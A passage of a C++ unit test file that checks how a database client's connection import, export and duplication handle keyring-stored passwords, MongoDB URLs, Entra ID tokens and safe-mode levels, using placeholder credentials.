    EXPECT_EQ(summary.secrets_failed, 0);
    EXPECT_FALSE(summary.keyring_locked);

    ASSERT_EQ(service->connections.size(), 4u);
    auto copy = service->connections[2];
    EXPECT_EQ(copy->get_name(), "Secret");
    EXPECT_NE(copy->get_id(), c->get_id());
    EXPECT_EQ(secret(copy, DB_PASS), "db pässword");
    EXPECT_EQ(secret(copy, SSH_USER_PASS), "ssh-pw");
    EXPECT_EQ(secret(copy, SSH_KEY_PASS), "key-pw");
    EXPECT_EQ(secret(service->connections[3], DB_PASS), "<none>");
}

TEST_F(ExchangeKeyringTest, ImportStoresOnlyTheSecretsItShould)
{
    OSTREL_REQUIRE_ENV(keyring, "OSTREL_TEST_KEYRING");
    ImportSummary summary = import_text(R"([
        {"ConnectionName":"Atlas","Driver":"MongoDB","DatabaseUser":"ann","DatabasePassword":"mongodb+srv://ann:pw@c.example/db"},
        {"ConnectionName":"Levels","Driver":"MySQL","SafeModeLevel":2,"AdvancedSafeModeLevel":0},
        {"ConnectionName":"Token","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_TOKEN_ONLY",
         "DatabasePasswordMode":3,"DatabasePassword":"get-token"},
        {"ConnectionName":"Stored token","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_TOKEN_ONLY",
         "DatabasePasswordMode":0,"DatabasePassword":"eyJ0eXAi"}
    ])");
    EXPECT_EQ(summary.secrets_stored, 3);
    auto atlas = connection_named("Atlas");
    EXPECT_EQ(atlas->get_db_user(), "");
    EXPECT_FALSE(atlas->get_db_url());
    EXPECT_EQ(secret(atlas, DB_PASS), "mongodb+srv://ann:pw@c.example/db");
    auto levels = connection_named("Levels");
    EXPECT_EQ(secret(levels, SAFE_MODE_LEVEL), "2");
    EXPECT_EQ(secret(levels, ADVANCED_SAFE_MODE_LEVEL), "<none>");
    EXPECT_EQ(secret(connection_named("Token"), DB_PASS), "<none>");
    EXPECT_EQ(secret(connection_named("Stored token"), DB_PASS), "eyJ0eXAi");
}

TEST_F(ExchangeKeyringTest, ExportOfMongoUrlPutsCredentialsIntoThePassword)
{
    OSTREL_REQUIRE_ENV(keyring, "OSTREL_TEST_KEYRING");
    auto mongo = add_connection("Mongo URL", "MongoDB");
    mongo->set_db_url(std::string("mongodb://m.example:27017/app"));
    mongo->set_db_user(std::string("ann@corp"));
    store(*mongo->get_id(), DB_PASS, "p:w");
    Parsed parsed = parse(exchange->export_connection(mongo, true, false));
    EXPECT_STREQ(json_object_get_string_member(parsed.object, "DatabasePassword"),
                 "mongodb://ann%40corp:p%3Aw@m.example:27017/app");
}

TEST_F(ExchangeKeyringTest, DuplicatePlacesCopyAndCarriesOnlyWhatItShould)
{
    OSTREL_REQUIRE_ENV(keyring, "OSTREL_TEST_KEYRING");
    auto first = add_connection("First");
    auto mysql = add_connection("MySQL");
    auto third = add_connection("Third");
    store(*mysql->get_id(), DB_PASS, "secret");
    store(*mysql->get_id(), SAFE_MODE_LEVEL, "2");
    store(*mysql->get_id(), ADVANCED_SAFE_MODE_LEVEL, "1");

    auto copy = exchange->duplicate_connection(mysql);
    ASSERT_TRUE(copy);
    used_ids.insert(*copy->get_id());
    EXPECT_EQ(copy->get_name(), "MySQL copy");
    EXPECT_NE(copy->get_id(), mysql->get_id());
    auto roots = service->get_root_connections();
    ASSERT_EQ(roots.size(), 4u);
    EXPECT_EQ(roots[2], copy);
    EXPECT_EQ(roots[3], third);
    EXPECT_EQ(secret(copy, DB_PASS), "<none>");
    EXPECT_EQ(secret(copy, SAFE_MODE_LEVEL), "2");
    EXPECT_EQ(secret(copy, ADVANCED_SAFE_MODE_LEVEL), "1");
    EXPECT_EQ(service->last_edited_connection, copy);

    // Inside a group: right after the source.
    auto group = add_group("G");
    auto a = add_connection("A", "PostgreSQL", group);
    auto b = add_connection("B", "PostgreSQL", group);
    auto a_copy = exchange->duplicate_connection(a);
    ASSERT_TRUE(a_copy);
    used_ids.insert(*a_copy->get_id());
    EXPECT_EQ(group->get_connections(),
              (std::vector<std::string>{*a->get_id(), *a_copy->get_id(), *b->get_id()}));
    EXPECT_EQ(a_copy->get_group_id(), group->get_id());
    EXPECT_EQ(secret(a_copy, SAFE_MODE_LEVEL), "<none>");

    // The copy was saved.
    start();
    EXPECT_TRUE(service->get_connection(*copy->get_id()));
    EXPECT_TRUE(service->get_connection(*a_copy->get_id()));
    (void)first;
}

TEST_F(ExchangeKeyringTest, DuplicateCarriesMongoUrlsTokensAndSafeModeLevels)
{
    OSTREL_REQUIRE_ENV(keyring, "OSTREL_TEST_KEYRING");
    auto srv = add_connection("Atlas", "MongoDB");
    store(*srv->get_id(), DB_PASS, "mongodb+srv://u:p@c.example/db");
    auto word = add_connection("Word", "MongoDB");
    store(*word->get_id(), DB_PASS, "plainword");
    auto token = add_connection("Token", "MicrosoftSQLServer");
    token->set_db_user_role(std::string("Microsoft Entra ID (Token Only)"));
    store(*token->get_id(), DB_PASS, "eyJ0b2tlbiJ9");
    auto command = add_connection("Command", "MicrosoftSQLServer");
    command->set_db_user_role(std::string("Microsoft Entra ID (Token Only)"));
    command->set_db_use_command_line_password(PASSWORD_INPUT_TYPE_COMMAND_LINE);
    command->set_db_command_line_password(std::string("get-token"));
    store(*command->get_id(), DB_PASS, "should-not-travel");

    auto dup = [&](const std::shared_ptr<ConnectionModel>& c) {
        auto copy = exchange->duplicate_connection(c);
        EXPECT_TRUE(copy);
        if (copy)
            used_ids.insert(*copy->get_id());
        return copy;
    };
    EXPECT_EQ(secret(dup(srv), DB_PASS), "mongodb+srv://u:p@c.example/db");
    EXPECT_EQ(secret(dup(word), DB_PASS), "<none>");
    EXPECT_EQ(secret(dup(token), DB_PASS), "eyJ0b2tlbiJ9");
    auto command_copy = dup(command);
    EXPECT_EQ(secret(command_copy, DB_PASS), "<none>");
    EXPECT_EQ(command_copy->get_db_command_line_password(), "get-token");

    // Every level combination gives its safe mode; level 0 gives nothing.
    struct Case {
        const char* level;
        const char* advanced;
        const char* copy_level;
        const char* copy_advanced;
    };
    for (auto c : {Case{"1", "0", "1", "0"}, Case{"1", "1", "1", "1"}, Case{"2", "7", "2", "0"},
                   Case{"0", "1", "<none>", "<none>"}, Case{"3", "1", "<none>", "<none>"}}) {
        auto source = add_connection(std::string("Level ") + c.level);
        store(*source->get_id(), SAFE_MODE_LEVEL, c.level);
        store(*source->get_id(), ADVANCED_SAFE_MODE_LEVEL, c.advanced);
        auto copy = dup(source);
        EXPECT_EQ(secret(copy, SAFE_MODE_LEVEL), c.copy_level) << c.level << "/" << c.advanced;
        EXPECT_EQ(secret(copy, ADVANCED_SAFE_MODE_LEVEL), c.copy_advanced) << c.level << "/" << c.advanced;
    }
}

} // namespace
